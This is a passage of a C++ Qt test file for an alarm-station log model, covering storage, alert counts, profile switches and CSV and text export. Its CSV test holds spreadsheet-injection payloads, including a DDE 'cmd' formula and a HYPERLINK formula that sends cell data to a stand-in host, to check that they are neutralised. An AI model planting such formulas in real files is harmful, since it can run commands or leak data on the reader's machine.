/*
 * Checks the system log from the list model down to the stored rows: merging, unseen alert counts,
 * clearing, profile switches and export as CSV, text or clipboard. logMessage only queues an
 * entry; drainPending writes the queue, and the event loop then brings the rows into the model, so
 * tests call flush() before they look. A new model also queues an entry of its own about the load,
 * which takes up a row unless emptyLog() removes it. Time comes from a ScopedClock and moves when
 * a test advances it, which decides what merges.
 */
#include "TestSupport.h"

#include "core/WholeFileWriter.h"
#include "profile/ProfilesManager.h"
#include "profile/ProfileDatabase.h"
#include "storage/PIRUNDatabase.h"
#include "storage/PIRUNLogListModel.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QProcess>
#include <QSignalSpy>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QtTest>

#include <memory>

using TestSupport::ScopedClock;
using TestSupport::ScopedDataHome;

namespace {

// A second, independent connection on a profile's database file.
class RawDatabase
{
public:
    // QSqlDatabase keeps connections in a global list by name, and adding a name again replaces
    // the earlier connection. The counter gives every object a name of its own.
    explicit RawDatabase(const QString &path)
        : name(QStringLiteral("raw-%1").arg(++counter))
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
        db.setDatabaseName(path);
        // The result is not checked here; a failed open shows at the first query, which then
        // warns.
        db.open();
    }
    // removeDatabase expects that nothing uses the connection any more. The temporary handle of
    // the close() line is gone by then, and a QSqlQuery obtained from query() must be gone too.
    // One declared after its RawDatabase is, since locals are destroyed in reverse order.
    ~RawDatabase()
    {
        QSqlDatabase::database(name).close();
        QSqlDatabase::removeDatabase(name);
    }
    QSqlQuery query(const QString &statement)
    {
        QSqlQuery q(QSqlDatabase::database(name));
        if (!q.exec(statement))
            qWarning() << "raw statement failed:" << statement;
        // A failed query is returned all the same. Its next() is then false, so a caller that
        // checks next() notices the error.
        return q;
    }
    QVariant value(const QString &statement)
    {
        QSqlQuery q = query(statement);
        return q.next() ? q.value(0) : QVariant();
    }

private:
    static inline int counter = 0;
    QString name;
};

// The path follows the profile that is current at the moment of the call. One taken before a
// profile switch keeps pointing to the old profile's file.
QString databasePath(const ProfilesManager &profiles)
{
    return profiles.currentProfileDir().filePath(ProfilesManager::databaseFileName());
}

// Writes what is queued and delivers the written rows to the model.
void flush(PIRUNLogListModel &model)
{
    // The order counts: written rows reach the model as events, so processing events first would
    // leave the model without them.
    model.drainPending();
    QCoreApplication::processEvents();
}

// Writes the model's own load entry, then clears the log.
void emptyLog(PIRUNLogListModel &model)
{
    // Flushed first because clearing does not touch the queue: an entry still waiting there would
    // appear after the clear.
    flush(model);
    model.clearLog();
}

QStringList rowTexts(const PIRUNLogListModel &model)
{
    QStringList texts;
    // A merged entry gives its lines as one string joined by line breaks, so an element of the
    // result is a row, not a single logged message.
    for (int i = 0; i < model.rowCount(); ++i)
        texts << model.data(model.index(i), PIRUNLogListModel::MessageRole).toString();
    return texts;
}

// The 100 ms matter to the tests: they show that storage drops the fraction, and with a gap of 899
// ms they give .999, the last millisecond of the same second.
const QDateTime baseTime(QDate(2026, 3, 14), QTime(12, 0, 0, 100));

} // namespace

// init() and cleanup() run around each test and around each data row, so a test starts on a fresh
// profile A with the clock at baseTime. Models are locals of the tests and thus end before
// cleanup() takes the database away, which they still need to write their queue.
class TestLogModel : public QObject
{
    Q_OBJECT
private slots:
    void init();
    void cleanup();

    void storedFormRoundTrips_data();
    void storedFormRoundTrips();
    void updateFindsExactlyItsOwnRow();
    void clearOnEmptyTable();

    void neighboursOfOneSecondMerge_data();
    void neighboursOfOneSecondMerge();
    void loadShowsStoredEntriesAndLogsLoad();
    void typeTexts();
    void logCallsOfStations();
    void rolesAndInvalidIndexes();
    void entriesQueuedAtDestructionAreStored();

    void unseenCounts();
    void seenForPhone();
    void clearLog();
    void profileSwitchKeepsEachProfilesEntries();

    void csvExportParsesWithPython();
    void textExportIsExact();
    void clipboardExport();
    void emptyLogExports();
    void unwritableFileFails();
    void csvMarksFormulasAsText();
    void failedWriteKeepsTheOldFile();

private:
    // init() fills these members from the top and cleanup() empties them from the bottom, so a
    // later one may rely on those above it.
    std::unique_ptr<ScopedDataHome> home;
    std::unique_ptr<ScopedClock> clock;
    std::unique_ptr<ProfilesManager> profiles;
    std::unique_ptr<PIRUNDatabase> database;
};

void TestLogModel::init()
{
    home = std::make_unique<ScopedDataHome>();
    clock = std::make_unique<ScopedClock>(baseTime);
    profiles = std::make_unique<ProfilesManager>(QString(), nullptr);
    profiles->setCurrentProfile(QStringLiteral("A"));
    database = std::make_unique<ProfileDatabase>(*profiles);
}

void TestLogModel::cleanup()
{
    // Reverse order of init(): the database was built on the profiles and goes before them.
    database.reset();
    profiles.reset();
    clock.reset();
    home.reset();
}

void TestLogModel::storedFormRoundTrips_data()
{
    QTest::addColumn<QStringList>("lines");
    QTest::addColumn<QByteArray>("stored");
    QTest::addColumn<bool>("seen");
    // The stored form is indented JSON, four spaces per line and a line break at the end, compared
    // byte for byte. An empty list still gives both bracket lines. Cyrillic stays as UTF-8, while
    // quotes are escaped.
    QTest::newRow("two lines") << QStringList{"a", "b"} << QByteArray("[\n    \"a\",\n    \"b\"\n]\n") << false;
    QTest::newRow("empty") << QStringList{} << QByteArray("[\n]\n") << true;
    QTest::newRow("cyrillic and quote") << QStringList{"Авария \"Л1\""}
                                        << QByteArray("[\n    \"Авария \\\"Л1\\\"\"\n]\n") << true;
}

void TestLogModel::storedFormRoundTrips()
{
    QFETCH(QStringList, lines);
    QFETCH(QByteArray, stored);
    QFETCH(bool, seen);
    LogMessage entry(QStringLiteral("+79001"), QStringLiteral("Ш-1"), LogMessage::Alert, lines, baseTime);
    entry.seen = seen;
    const std::vector<qint64> ids = database->addLogEntries({entry});
    QCOMPARE(ids.size(), size_t(1));

    // Read past the database class, so a mistake made alike in writing and in reading cannot hide.
    RawDatabase raw(databasePath(*profiles));
    // typeof tells how SQLite holds the value: the bytes must be a blob, not text.
    QSqlQuery row = raw.query(QStringLiteral("SELECT message, timedate, seen, typeof(message) FROM SystemLog"));
    QVERIFY(row.next());
    QCOMPARE(row.value(0).toByteArray(), stored);
    QCOMPARE(row.value(1).toLongLong(), baseTime.toSecsSinceEpoch());
    QCOMPARE(row.value(2).toInt(), seen ? 1 : 0);
    QCOMPARE(row.value(3).toString(), QStringLiteral("blob"));

    const std::vector<LogMessage> read = database->getLogEntries();
    QCOMPARE(read.size(), size_t(1));
    QCOMPARE(read[0].message, lines);
    QCOMPARE(read[0].phone, entry.phone);
    QCOMPARE(read[0].stationName, entry.stationName);
    QCOMPARE(read[0].type, int(LogMessage::Alert));
    QCOMPARE(read[0].seen, seen);
    QCOMPARE(read[0].id, ids[0]);
    QCOMPARE(read[0].time, baseTime.addMSecs(-100)); // whole seconds only
}

void TestLogModel::updateFindsExactlyItsOwnRow()
{
    // Two rows sharing time, phone, name and type: only the id tells them apart.
    LogMessage first(QStringLiteral("1"), QStringLiteral("S"), LogMessage::Error, {"first"}, baseTime);
    LogMessage second(QStringLiteral("1"), QStringLiteral("S"), LogMessage::Error, {"second"}, baseTime);
    // Stored in two calls, so that ids below holds just the id of the second row.
    database->addLogEntries({first});
    const std::vector<qint64> ids = database->addLogEntries({second});
    QCOMPARE(ids.size(), size_t(1));
    second.id = ids[0];
    second.seen = true;
    // A match on the shared columns would mark the first row seen as well, which the check of
    // read[0] would show.
    database->updateLogEntry(second);

    RawDatabase raw(databasePath(*profiles));
    // A message that is not JSON must be read as an entry without lines, not fail the read or drop
    // the row. Its time, 5 seconds after the epoch, is by far the oldest, yet it comes back last:
    // the order is that of insertion, not of time.
    raw.query(QStringLiteral("INSERT INTO SystemLog (phone, station_name, type, message, timedate, seen) "
                             "VALUES ('2', 'T', 1, 'plain text', 5, 1)"));
    const std::vector<LogMessage> read = database->getLogEntries();
    QCOMPARE(read.size(), size_t(3));
    QCOMPARE(read[0].message, QStringList{"first"});
    QCOMPARE(read[0].seen, false);
    QCOMPARE(read[1].message, QStringList{"second"});
    QCOMPARE(read[1].seen, true);
    QCOMPARE(read[2].message, QStringList{}); // not JSON
    QCOMPARE(read[2].seen, true);
}

void TestLogModel::clearOnEmptyTable()
{
    // The first clear has nothing to delete and must still leave the table usable for the insert
    // that follows.
    database->clearLogEntries();
    QVERIFY(database->getLogEntries().empty());
    database->addLogEntries({LogMessage(QString(), QString(), 0, {"x"}, baseTime)});
    database->clearLogEntries();
    QVERIFY(database->getLogEntries().empty());
}

void TestLogModel::neighboursOfOneSecondMerge_data()
{
    QTest::addColumn<int>("gapMSecs");
    QTest::addColumn<bool>("otherBetween");
    QTest::addColumn<QStringList>("expected");
    // From baseTime at .100 the gaps lead to .400 and .999 of the same second and to .300 of the
    // next, where merging stops. In the last row the two entries lie close enough, but an entry of
    // another type stands between them, and only direct neighbours merge.
    QTest::newRow("300 ms") << 300 << false << QStringList{"a\nb"};
    QTest::newRow("899 ms") << 899 << false << QStringList{"a\nb"};
    QTest::newRow("1.2 s") << 1200 << false << QStringList{"a", "b"};
    QTest::newRow("other between") << 300 << true << QStringList{"a", "x", "b"};
}

void TestLogModel::neighboursOfOneSecondMerge()
{
    QFETCH(int, gapMSecs);
    QFETCH(bool, otherBetween);
    QFETCH(QStringList, expected);
    PIRUNLogListModel model(*database);
    // Gets the model's own load entry out of the queue, so it cannot stand among the entries
    // below. before is then 1.
    flush(model);
    const int before = model.rowCount();
    model.logMessage(QStringLiteral("error"), QStringLiteral("+7900"), QStringLiteral("Ш-1"), QStringLiteral("a"));
    if (otherBetween)
        model.logMessage(QStringLiteral("info"), QStringLiteral("+7900"), QStringLiteral("Ш-1"), QStringLiteral("x"));
    clock->advance(gapMSecs);
    model.logMessage(QStringLiteral("error"), QStringLiteral("+7900"), QStringLiteral("Ш-1"), QStringLiteral("b"));
    // Attached after the logging, so it counts only what the flush announces: one signal, whether
    // the batch brings one row or three.
    QSignalSpy counted(&model, &PIRUNLogListModel::countChanged);
    flush(model);
    QCOMPARE(counted.count(), 1);
    QCOMPARE(rowTexts(model).mid(before), expected);
    // As stored: one row per merged entry, and the model shows the stored entries after a reload.
    QCOMPARE(int(database->getLogEntries().size()), before + expected.size());
    // Not flushed, so it shows the stored rows alone; its own load entry is still in the queue.
    PIRUNLogListModel reloaded(*database);
    QCOMPARE(rowTexts(reloaded).mid(before), expected);
}

void TestLogModel::loadShowsStoredEntriesAndLogsLoad()
{
    database->addLogEntries({LogMessage(QStringLiteral("1"), QStringLiteral("S"), LogMessage::Info, {"old"}, baseTime)});
    PIRUNLogListModel model(*database);
    // The constructor reads the stored row at once but only queues its load entry, which becomes
    // the second row with the flush.
    QCOMPARE(model.rowCount(), 1);
    flush(model);
    QCOMPARE(model.rowCount(), 2);
    const QModelIndex loaded = model.index(1);
    QCOMPARE(model.data(loaded, PIRUNLogListModel::StationNameRole).toString(), QStringLiteral("Система"));
    QCOMPARE(model.data(loaded, PIRUNLogListModel::TypeRole).toString(), QStringLiteral("success"));
    QCOMPARE(model.data(loaded, PIRUNLogListModel::MessageRole).toString(),
             QStringLiteral("Загружена сохраненная конфигурация"));
    QCOMPARE(model.data(loaded, PIRUNLogListModel::PhoneRole).toString(), QString());
    // A row that came through the queue keeps its 100 ms. Only the stored form drops them, so
    // after a reload the same entry would show 12:00:00.000.
    QCOMPARE(model.data(loaded, PIRUNLogListModel::TimeRole).toDateTime(), baseTime);
}

void TestLogModel::typeTexts()
{
    // Matching is case-sensitive, and a text that fits no type becomes Info, so a misspelt type is
    // still logged.
    QCOMPARE(LogMessage::typeFromString(QStringLiteral("Alert")), int(LogMessage::Info));
    QCOMPARE(LogMessage::typeFromString(QStringLiteral("system")), int(LogMessage::System));
    // Numbers on either side of the known types give Unknown.
    QCOMPARE(LogMessage::typeToString(9), QStringLiteral("Unknown"));
    QCOMPARE(LogMessage::typeToString(-1), QStringLiteral("Unknown"));

    // The number 9 is stored and read without complaint; only its text is Unknown.
    database->addLogEntries({LogMessage(QStringLiteral("1"), QStringLiteral("S"), 9, {"odd"}, baseTime)});
    PIRUNLogListModel model(*database);
    model.logMessage(QStringLiteral("ALERT"), QStringLiteral("2"), QStringLiteral("T"), QStringLiteral("m"));
    flush(model);
    QCOMPARE(model.data(model.index(0), PIRUNLogListModel::TypeRole).toString(), QStringLiteral("Unknown"));
    QCOMPARE(model.data(model.index(model.rowCount() - 1), PIRUNLogListModel::TypeRole).toString(),
             QStringLiteral("info"));
    // ALERT was taken as info, so it does not count as an alert.
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("2")), 0);
}

void TestLogModel::logCallsOfStations()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    const QString phone = QStringLiteral("+79007");
    const QString name = QStringLiteral("Ш-7");
    // The calls share phone, name and time, but their types differ, so nothing merges and the rows
    // keep the order of the calls.
    model.logInfo(phone, name, QStringLiteral("i"));
    model.logError(phone, name, QStringLiteral("e"));
    model.logAlert(phone, name, QStringLiteral("a"));
    model.logSuccess(phone, name, QStringLiteral("s"));
    model.logSystem(phone, name, QStringLiteral("y"));
    flush(model);
    QCOMPARE(model.rowCount(), 5);
    const QStringList types{"info", "error", "alert", "success", "system"};
    for (int i = 0; i < 5; ++i) {
        const QModelIndex row = model.index(i);
        QCOMPARE(model.data(row, PIRUNLogListModel::TypeRole).toString(), types[i]);
        QCOMPARE(model.data(row, PIRUNLogListModel::PhoneRole).toString(), QStringLiteral("+79007"));
        QCOMPARE(model.data(row, PIRUNLogListModel::StationNameRole).toString(), QStringLiteral("Ш-7"));
        QCOMPARE(model.data(row, PIRUNLogListModel::SeenRole).toBool(), false);
        QCOMPARE(model.data(row, PIRUNLogListModel::TimeRole).toDateTime(), baseTime);
    }
    // Error and alert count as unseen alerts; info, success and system do not. That makes 2 of the
    // five rows.
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("+79007")), 2);
}

void TestLogModel::rolesAndInvalidIndexes()
{
    PIRUNLogListModel model(*database);
    flush(model);
    const QHash<int, QByteArray> roles = model.roleNames();
    // The roles follow on Qt::UserRole, which is 256. Written as numbers, they also catch a change
    // in the order of the roles.
    QCOMPARE(roles.value(257), QByteArray("phone"));
    QCOMPARE(roles.value(258), QByteArray("stationName"));
    QCOMPARE(roles.value(259), QByteArray("type"));
    QCOMPARE(roles.value(260), QByteArray("message"));
    QCOMPARE(roles.value(261), QByteArray("time"));
    QCOMPARE(roles.value(262), QByteArray("seen"));
    // A flat list has no children, so a valid index as parent gives 0 rows.
    QCOMPARE(model.rowCount(model.index(0)), 0);
    // The model holds just the load row, so index(5) is invalid. That and a role the model does
    // not serve both give an invalid QVariant.
    QVERIFY(!model.data(model.index(5), PIRUNLogListModel::PhoneRole).isValid());
    QVERIFY(!model.data(model.index(0), Qt::DisplayRole).isValid());
    // Setting works for SeenRole alone and needs an existing row. The refused call must change
    // nothing, so row 0 is still unseen in the last check.
    QVERIFY(!model.setData(model.index(0), true, PIRUNLogListModel::MessageRole));
    QVERIFY(!model.setData(model.index(7), true, PIRUNLogListModel::SeenRole));
    QCOMPARE(model.data(model.index(0), PIRUNLogListModel::SeenRole).toBool(), false);
}

void TestLogModel::entriesQueuedAtDestructionAreStored()
{
    {
        // No flush before the scope ends, so the destructor has to write the queue itself. Two
        // entries are expected: the load entry, then the late one.
        PIRUNLogListModel model(*database);
        model.logMessage(QStringLiteral("alert"), QStringLiteral("5"), QStringLiteral("S"), QStringLiteral("late"));
    }
    const std::vector<LogMessage> stored = database->getLogEntries();
    QCOMPARE(stored.size(), size_t(2));
    QCOMPARE(stored[1].message, QStringList{"late"});
}

void TestLogModel::unseenCounts()
{
    PIRUNLogListModel model(*database);
    QSignalSpy counts(&model, &PIRUNLogListModel::unseenAlertCountChanged);
    // The rows will be the load entry, al, er, ok of P and ok of Q. The two successes agree in
    // time, type and text, but their phones differ, so they do not merge.
    model.logMessage(QStringLiteral("alert"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("al"));
    clock->advance(2000);
    model.logMessage(QStringLiteral("error"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("er"));
    clock->advance(2000);
    model.logMessage(QStringLiteral("success"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("ok"));
    model.logMessage(QStringLiteral("success"), QStringLiteral("Q"), QStringLiteral("T"), QStringLiteral("ok"));
    flush(model);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 2);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("Q")), 0);
    QCOMPARE(counts.count(), 1); // one announcement per phone of a batch
    // The alert and the error of P are told as one total of 2. Q has no alerts, so there is no
    // signal for it.
    QCOMPARE(counts.last(), (QList<QVariant>{QStringLiteral("P"), 2}));

    // Counted from the end, so the position does not depend on what stands in front. With five
    // rows these are rows 1, 3 and 4.
    const int alertRow = model.rowCount() - 4;
    const int successRow = model.rowCount() - 2;
    const int otherRow = model.rowCount() - 1;

    // A success row is no alert: seeing it keeps the count (the signal still tells the count).
    counts.clear();
    QVERIFY(model.setData(model.index(successRow), true, PIRUNLogListModel::SeenRole));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 2);
    QCOMPARE(counts.count(), 1);
    QCOMPARE(counts.last(), (QList<QVariant>{QStringLiteral("P"), 2}));

    QVERIFY(model.setData(model.index(alertRow), true, PIRUNLogListModel::SeenRole));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 1);
    // Seeing it again does not lower the count twice.
    QVERIFY(model.setData(model.index(alertRow), true, PIRUNLogListModel::SeenRole));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 1);

    // A phone without any count: nothing announced.
    counts.clear();
    QVERIFY(model.setData(model.index(otherRow), true, PIRUNLogListModel::SeenRole));
    QCOMPARE(counts.count(), 0);

    // Stored: a reload counts the same.
    PIRUNLogListModel reloaded(*database);
    // The stored rows stand in the same order as in model, so the row numbers taken there fit here
    // too. The remaining 1 is the error er, which was not marked.
    QCOMPARE(reloaded.unseenAlertsCountForPhone(QStringLiteral("P")), 1);
    QCOMPARE(reloaded.data(reloaded.index(alertRow), PIRUNLogListModel::SeenRole).toBool(), true);
    QCOMPARE(reloaded.data(reloaded.index(successRow), PIRUNLogListModel::SeenRole).toBool(), true);

    // Un-seeing an alert counts it again.
    QVERIFY(model.setData(model.index(alertRow), false, PIRUNLogListModel::SeenRole));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 2);
}

void TestLogModel::seenForPhone()
{
    PIRUNLogListModel model(*database);
    model.logMessage(QStringLiteral("alert"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("a"));
    model.logMessage(QStringLiteral("info"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("i"));
    model.logMessage(QStringLiteral("info"), QStringLiteral("Q"), QStringLiteral("T"), QStringLiteral("q"));
    flush(model);
    // Both spies start after the flush, so they miss the arrival of the rows and the first count
    // of P.
    QSignalSpy counts(&model, &PIRUNLogListModel::unseenAlertCountChanged);
    QSignalSpy changed(&model, &PIRUNLogListModel::dataChanged);

    model.seenForPhone(QStringLiteral("Q")); // no count: rows marked, nothing announced
    QCOMPARE(counts.count(), 0);
    // The marked row of Q is still told to views through dataChanged, although no count is
    // announced.
    QCOMPARE(changed.count(), 1);

    // Marks both rows of P, but only the alert was counted, so the total goes from 1 to 0.
    model.seenForPhone(QStringLiteral("P"));
    QCOMPARE(counts.count(), 1);
    QCOMPARE(counts.last(), (QList<QVariant>{QStringLiteral("P"), 0}));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 0);
    model.seenForPhone(QStringLiteral("P")); // count already 0: announced with 0
    QCOMPARE(counts.count(), 2);
    QCOMPARE(counts.last(), (QList<QVariant>{QStringLiteral("P"), 0}));

    // The load entry has an empty phone and belongs to neither P nor Q, so it is left out.
    for (const LogMessage &entry : database->getLogEntries()) {
        if (!entry.phone.isEmpty())
            QVERIFY(entry.seen);
    }
    PIRUNLogListModel reloaded(*database);
    QCOMPARE(reloaded.unseenAlertsCountForPhone(QStringLiteral("P")), 0);
}

void TestLogModel::clearLog()
{
    PIRUNLogListModel model(*database);
    model.logMessage(QStringLiteral("alert"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("a"));
    flush(model);
    QSignalSpy counts(&model, &PIRUNLogListModel::unseenAlertCountChanged);
    model.logMessage(QStringLiteral("info"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("queued"));
    model.clearLog();
    QCOMPARE(model.rowCount(), 0);
    // P had a count of 1, so the clear announces 0 for it; otherwise a listener would keep showing
    // an alert that is gone.
    QCOMPARE(counts.count(), 1);
    QCOMPARE(counts.last(), (QList<QVariant>{QStringLiteral("P"), 0}));
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 0);
    QVERIFY(database->getLogEntries().empty());
    // What was still queued appears after the clear.
    flush(model);
    QCOMPARE(rowTexts(model), QStringList{"queued"});
}

void TestLogModel::profileSwitchKeepsEachProfilesEntries()
{
    PIRUNLogListModel model(*database);
    model.logMessage(QStringLiteral("alert"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("a1"));
    clock->advance(1500);
    model.logMessage(QStringLiteral("error"), QStringLiteral("P"), QStringLiteral("S"), QStringLiteral("e1"));
    flush(model);
    clock->advance(1500);
    // Queued, not yet written, when the profile switches: it belongs to A.
    model.logMessage(QStringLiteral("alert"), QStringLiteral("R"), QStringLiteral("U"), QStringLiteral("a2"));
    // The load entry, a1 and e1 are in the model and a2 is still queued, so this is 3 + 1 = 4.
    const int rowsOfA = model.rowCount() + 1; // and the queued alert

    // The queue has to be written to A before B takes over. Written later, a2 would end up among
    // B's entries.
    profiles->setCurrentProfile(QStringLiteral("B"));
    flush(model);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 0);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("R")), 0);
    QVERIFY(!rowTexts(model).contains(QStringLiteral("a2")));
    model.logMessage(QStringLiteral("alert"), QStringLiteral("B1"), QStringLiteral("V"), QStringLiteral("b"));
    flush(model);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("B1")), 1);

    profiles->setCurrentProfile(QStringLiteral("A"));
    flush(model);
    // Coming back, the counts are built again from A's stored rows: a1 and e1 give 2 for P, a2
    // gives 1 for R.
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("P")), 2);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("R")), 1);
    QCOMPARE(model.unseenAlertsCountForPhone(QStringLiteral("B1")), 0);
    const QStringList texts = rowTexts(model);
    QVERIFY(texts.contains(QStringLiteral("a2")));
    QVERIFY(!texts.contains(QStringLiteral("b")));
    // 4 rows of A plus the new load entry make 5.
    QCOMPARE(model.rowCount(), rowsOfA + 1); // and the load entry of coming back
}

// Quotes and commas survive a CSV reader; the address, no number, is marked as text.
void TestLogModel::csvExportParsesWithPython()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    // Both messages share second, phone, name and type, so they merge into one entry with two
    // lines. The CSV still gets a row per line, hence three rows with the header.
    model.logMessage(QStringLiteral("alert"), QStringLiteral("+7\"9,0"), QStringLiteral("Ш \"Север\", 2"),
                     QStringLiteral("Авария, линия \"1\""));
    model.logMessage(QStringLiteral("alert"), QStringLiteral("+7\"9,0"), QStringLiteral("Ш \"Север\", 2"),
                     QStringLiteral("second"));
    flush(model);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("log.csv"));
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(path), 0));

    QProcess python;
    // A separate CSV reader judges the file, since a parser written here could share the writer's
    // mistakes. skipinitialspace is needed because fields are separated by a comma and a space:
    // without it, a quote after the space would not open a quoted field. newline='' leaves line
    // breaks to the csv module.
    python.start(QStringLiteral("/usr/bin/python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv,json,sys\n"
                                 "rows=list(csv.reader(open(sys.argv[1],encoding='utf-8',newline=''),skipinitialspace=True))\n"
                                 "print(json.dumps(rows))"),
                  path});
    QVERIFY(python.waitForFinished(20000));
    QCOMPARE(python.exitCode(), 0);
    const QJsonArray rows = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    QCOMPARE(rows.size(), 3);
    // The header has five fields. Data rows end with a comma, so the reader sees a sixth, empty
    // field in them.
    QCOMPARE(rows[0].toArray().toVariantList(),
             (QVariantList{"TIME", "TYPE", "PHONE", "NAME", "MESSAGE"}));
    const QString time = baseTime.toString(QStringLiteral("yyyy-MM-dd HH:mm:ss"));
    QCOMPARE(rows[1].toArray().toVariantList(),
             (QVariantList{time, "alert", "'+7\"9,0", "Ш \"Север\", 2", "Авария, линия \"1\"", ""}));
    QCOMPARE(rows[2].toArray().toVariantList(),
             (QVariantList{time, "alert", "'+7\"9,0", "Ш \"Север\", 2", "second", ""}));
}

void TestLogModel::textExportIsExact()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    // The %2 must come out as it is; a line put together with successive arg() calls could take it
    // for a place marker.
    model.logMessage(QStringLiteral("info"), QStringLiteral("+79001"), QStringLiteral("Ш \"1\""),
                     QStringLiteral("100%2 done"));
    // 61 seconds lead to 12:01:01, so the minute and the second both change in the output.
    clock->advance(61000);
    model.logMessage(QStringLiteral("success"), QString(), QStringLiteral("Система"), QStringLiteral("ok"));
    flush(model);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("log.txt"));
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(path), 1));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The type is right-aligned in 7 places: info gets three spaces in front besides the
    // separating one, success none. An empty phone leaves its place before the bar empty. Entries
    // are separated by a line break, and none follows the last.
    const QByteArray expected = QStringLiteral("2026-03-14 12:00:00    info [+79001 | Ш \"1\"]: 100%2 done\n"
                                               "2026-03-14 12:01:01 success [ | Система]: ok")
                                    .toUtf8();
    QCOMPARE(file.readAll(), expected);
}

void TestLogModel::clipboardExport()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    model.logMessage(QStringLiteral("error"), QStringLiteral("7"), QStringLiteral("S"), QStringLiteral("e"));
    flush(model);
    // Format 2 goes to the clipboard and needs no file, so an empty URL is accepted here, while
    // format 1 refuses it in unwritableFileFails().
    QVERIFY(model.saveToFile(QUrl(), 2));
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("2026-03-14 12:00:00   error [7 | S]: e"));
}

void TestLogModel::emptyLogExports()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    QTemporaryDir dir;
    const QString csvPath = dir.filePath(QStringLiteral("a.csv"));
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(csvPath), 7)); // unknown format: CSV
    QFile csv(csvPath);
    QVERIFY(csv.open(QIODevice::ReadOnly));
    // The header stands alone without a line break after it; the break comes only with a first
    // row.
    QCOMPARE(csv.readAll(), QByteArray("TIME, TYPE, PHONE, NAME, MESSAGE"));
    const QString textPath = dir.filePath(QStringLiteral("a.txt"));
    // The text form has no header, so an empty log gives no bytes at all.
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(textPath), 1));
    QCOMPARE(QFileInfo(textPath).size(), 0);
}

void TestLogModel::unwritableFileFails()
{
    PIRUNLogListModel model(*database);
    QTemporaryDir dir;
    // The folder does not exist, and saving does not create it but returns false.
    QVERIFY(!model.saveToFile(QUrl::fromLocalFile(dir.filePath(QStringLiteral("missing/x.csv"))), 0));
    QVERIFY(!model.saveToFile(QUrl(), 1));
}

// Addresses, names and messages a spreadsheet would evaluate get a leading apostrophe in CSV;
// real phone numbers, times, numbers and the text export stay as they are.
void TestLogModel::csvMarksFormulasAsText()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    struct Entry
    {
        QString phone, name, message;
        QByteArray expected;  // the phone, name and message fields
    };
    // A field that starts with =, @, +, -, tab or carriage return gets the apostrophe unless it is
    // a plain number, as -5, -1 and +79001234567 are. Spaces or a further sign end that exception,
    // so +7 900 1 and -1+2 are marked. A quote inside a field is doubled, as the HYPERLINK row
    // shows.
    const QList<Entry> entries{
        {"+79001234567", "=cmd|' /C calc'!A0", "+CMGS: 1", "\"+79001234567\", \"'=cmd|' /C calc'!A0\", \"'+CMGS: 1\","},
        {"+79001234567", "@SUM(A1)", "-1", "\"+79001234567\", \"'@SUM(A1)\", \"-1\","},
        {"+79001234567", "\tTab", "\rReturn", "\"+79001234567\", \"'\tTab\", \"'\rReturn\","},
        {"+79001234567", "-5", "- dash", "\"+79001234567\", \"-5\", \"'- dash\","},
        {"+79001234567", "Шкаф", "=1+1", "\"+79001234567\", \"Шкаф\", \"'=1+1\","},
        {"=HYPERLINK(\"http://x/\"&B2,\"x\")", "A", "m",
         "\"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", \"A\", \"m\","},
        {"@1", "A", "m", "\"'@1\", \"A\", \"m\","},
        {"\t115", "A", "m", "\"'\t115\", \"A\", \"m\","},
        {"\r115", "A", "m", "\"'\r115\", \"A\", \"m\","},
        {"+7 900 1", "A", "m", "\"'+7 900 1\", \"A\", \"m\","},
        {"-1+2", "A", "m", "\"'-1+2\", \"A\", \"m\","},
        {"115", "A", "m", "\"115\", \"A\", \"m\","}};
    for (const Entry &entry : entries) {
        model.logMessage(QStringLiteral("info"), entry.phone, entry.name, entry.message);
        // Two seconds between entries rule out merging, so line i + 1 of the file belongs to entry
        // i.
        clock->advance(2000);
    }
    flush(model);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("log.csv"));
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(path), 0));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
